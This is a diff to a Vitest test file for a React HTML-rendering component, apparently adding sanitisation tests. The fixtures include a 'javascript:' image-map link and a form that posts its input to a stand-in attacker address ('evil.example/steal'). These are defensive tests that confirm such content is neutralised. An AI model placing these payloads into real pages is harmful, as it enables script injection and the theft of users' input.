@@ -1,5 +1,5 @@
 import { describe, expect, it } from 'vitest';
-import { render, screen } from '@testing-library/react';
+import { fireEvent, render, screen } from '@testing-library/react';
 import userEvent from '@testing-library/user-event';
 import type { ReactNode } from 'react';
 import { NavigatorContext } from '../app/navigator_context';
@@ -44,6 +44,30 @@ describe('OrvaneHtml links', () => {
     await userEvent.click(screen.getByText('go'));
     expect(launcher.opened).toEqual(opened);
     expect(pushed()).toEqual([]);
+  });
+
+  it('treats a tapped image-map area as a link: a script address opens nothing', async () => {
+    const { launcher } = renderHtml(
+      <OrvaneHtml
+        html={
+          '<map name="m"><area href="https://other.example/a" alt="web" shape="rect" coords="0,0,9,9">' +
+          '<area href="javascript:window.hit=1" alt="script" shape="rect" coords="9,9,19,19"></map>'
+        }
+      />,
+    );
+    await userEvent.click(screen.getByAltText('script'));
+    await userEvent.click(screen.getByAltText('web'));
+    expect(launcher.opened).toEqual(['https://other.example/a']);
+  });
+
+  it('never lets a form of site content post the app window away', () => {
+    renderHtml(
+      <OrvaneHtml html='<form action="https://evil.example/steal" target="_top"><input name="q"><button>Go</button></form>' />,
+    );
+    const form = screen.getByRole('button', { name: 'Go' }).closest('form')!;
+    expect(form.hasAttribute('action')).toBe(false);
+    expect(form.hasAttribute('target')).toBe(false);
+    expect(fireEvent.submit(form)).toBe(false);
   });
 
   it('opens a selector link of the site in "/web_view" with the address and the link text only', async () => {
